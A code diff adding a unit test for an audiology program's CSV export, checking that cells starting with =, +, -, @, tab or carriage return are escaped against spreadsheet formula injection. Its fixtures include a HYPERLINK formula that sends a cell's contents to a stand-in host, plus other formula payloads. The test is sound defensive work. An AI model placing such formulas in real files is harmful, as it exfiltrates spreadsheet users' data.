@@ -1,5 +1,7 @@
 // The exports of one examination and of a folder: CSV against its golden file, the FHIR bundle against the FHIR R4 schema and the code tables.
 #include "app/examexport.h"
+#include "clinical/csvexport.h"
+#include "pages/asehistory.h"
 #include "workdirfixture.h"
 
 #include <QCryptographicHash>
@@ -154,6 +156,40 @@ TEST_F(ExportTest, TheCsvOfTheGoldenExaminationIsTheGoldenFile)
 {
     EXPECT_EQ(QString::fromUtf8(Export(DataFile("audiogram.kel"), ExportFormat::Csv)),
               QString::fromUtf8(FileBytes(DataFile("audiogram.csv"))));
+}
+
+// A spreadsheet runs a cell that begins with = + - @ (or a tab or carriage
+// return, which it drops first): such a text gets a leading apostrophe; a
+// number stays a number.
+TEST(CsvExport, NoCellIsAFormulaAndNumbersStayNumbers)
+{
+    CCaseHistory history(nullptr, QString());
+    history.m_strNumber = " 007 ";
+    history.m_strName = "=HYPERLINK(\"http://x.test/?\"&A1,\"Sara\")";
+    history.m_strFamily = "+Karimi";
+    history.m_strDate = "@SUM(1)";
+    Clinical::Audiogram audiogram;
+    audiogram.ears[0].air[size_t(Clinical::FrequencyIndex(1000))] = Clinical::Threshold{40};
+    audiogram.ears[0].bone[size_t(Clinical::FrequencyIndex(1000))] = Clinical::Threshold{50};
+    const Clinical::ClinicalSummary summary = Clinical::Summarize(audiogram, Clinical::ClinicalSettings());
+    const struct {
+        const char* document;
+        const char* starts;
+    } cases[] = {
+        {"-2+3.kel", "'-2+3.kel,007,\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"Sara\"\")\",'+Karimi,'@SUM(1),"},
+        {"\tcmd.kel", "'\tcmd.kel,007,"},
+        {"\rcmd.kel", "\"'\rcmd.kel\",007,"},
+        {"plain.kel", "plain.kel,007,"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.document);
+        const QList<QByteArray> lines = CsvExport::Write({summary, history, QString::fromUtf8(c.document)}).split('\n');
+        ASSERT_GT(lines.size(), 2);
+        EXPECT_TRUE(lines[1].startsWith(c.starts)) << lines[1].toStdString();
+    }
+    // The air-bone gap of -10 dB is a number, written as one.
+    const QByteArray csv = CsvExport::Write({summary, history, QStringLiteral("plain.kel")});
+    EXPECT_TRUE(csv.contains(",right,air-bone gap,1000,,,,-10,,dB,")) << csv.toStdString();
 }
 
 TEST_F(ExportTest, TheFhirBundleConformsAndCodesEveryObservationFromTheTables)
